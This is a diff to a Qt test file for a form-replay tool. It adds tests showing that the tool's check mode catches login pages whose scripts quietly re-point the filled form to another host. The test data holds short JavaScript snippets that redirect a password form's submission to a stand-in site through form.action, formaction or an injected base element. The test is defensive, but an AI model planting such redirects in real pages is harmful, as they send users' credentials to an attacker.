@@ -74,6 +74,8 @@ private slots:
     void lockOfACrashedReplayTakenOver();
     void checkTellsWhichRecordsFit();
     void checkNamedRecords();
+    void checkReadsWhereTheFilledFormGoes_data();
+    void checkReadsWhereTheFilledFormGoes();
     void renamedFieldsToldAndTaken();
     void checkTellsOfAnUntrustedCertificate();
     void dryRunShowsWhatWouldBeSent_data();
@@ -1131,6 +1133,54 @@ void tst_Replay::answerAddressWithoutItsQuery()
     QCOMPARE(server->requestsTo("/results").size(), 1);
     QCOMPARE(server->requestsTo("/results").first().query(), QByteArray("q=boots&pin=1234"));
     QCOMPARE(replay.out, url("/results") + QStringLiteral("\t200\n"));
+}
+
+void tst_Replay::checkReadsWhereTheFilledFormGoes_data()
+{
+    QTest::addColumn<QByteArray>("script");  // run by the login page; "B/" names site B
+    QTest::addColumn<QString>("says");       // "B" names site B's host and port
+
+    QTest::newRow("the genuine page") << QByteArray() << "ok";
+    QTest::newRow("action changed on the fill's input event")
+        << QByteArray("form.pass.addEventListener('input', () => { form.action = 'B/check'; });") << "sends elsewhere B";
+    QTest::newRow("action changed on the fill's change event")
+        << QByteArray("form.user.addEventListener('change', () => { form.action = 'B/check'; });") << "sends elsewhere B";
+    QTest::newRow("formaction given to the button as the fill types")
+        << QByteArray("form.pass.addEventListener('input', () => form.go.setAttribute('formaction', 'B/check'));")
+        << "sends elsewhere B";
+    QTest::newRow("base address added as the fill types")
+        << QByteArray("form.pass.addEventListener('input', () => { const base = document.createElement('base');"
+                      " base.href = 'B/'; document.head.append(base); });")
+        << "sends elsewhere B";
+    // A check types no text of the record: only the replay, which refuses to send, sees this one.
+    QTest::newRow("re-pointed only once the password box holds text")
+        << QByteArray("form.pass.addEventListener('input', () => { if (form.pass.value) form.action = 'B/check'; });")
+        << "ok";
+}
+
+// A check reads where the form goes once the page's scripts have seen the fill, as the click
+// would find it; it sends nothing and puts no text of the record into the page.
+void tst_Replay::checkReadsWhereTheFilledFormGoes()
+{
+    QFETCH(QByteArray, script);
+    QFETCH(QString, says);
+    LocalHttpServer b;
+    QVERIFY(b.start());
+    b.page("/check", "<html><body>got it</body></html>");
+    server->page("/login", QByteArray(kLoginPage)
+                               .replace("</body>", "<script>const form = document.forms[0];\n" + script + "</script></body>")
+                               .replace("B/", b.url(QStringLiteral("/")).toString().toUtf8()));
+    placeRecord(QStringLiteral("login.xml"), QStringLiteral("Form"), QStringLiteral("Daily sign-in"), url("/login"),
+                url("/check"), QStringLiteral("user=ann&pass=s3cret&go=Sign+in"));
+
+    const Run check = run({QStringLiteral("--check"), QStringLiteral("--timeout"), QStringLiteral("20")});
+    const bool fits = says == QLatin1String("ok");
+    QVERIFY2(check.exitCode == (fits ? 0 : 11), qPrintable(check.out + check.err));
+    const QStringList columns = check.out.trimmed().split(u'\t');
+    QCOMPARE(columns.size(), 3);
+    QCOMPARE(columns.at(1), QString(says).replace(QStringLiteral("B"), QStringLiteral("127.0.0.1:%1").arg(b.port())));
+    QCOMPARE(submissionsReceived(), 0);
+    QCOMPARE(b.requests().size(), 0);
 }
 
 void tst_Replay::rawCharactersInThePageAddress_data()
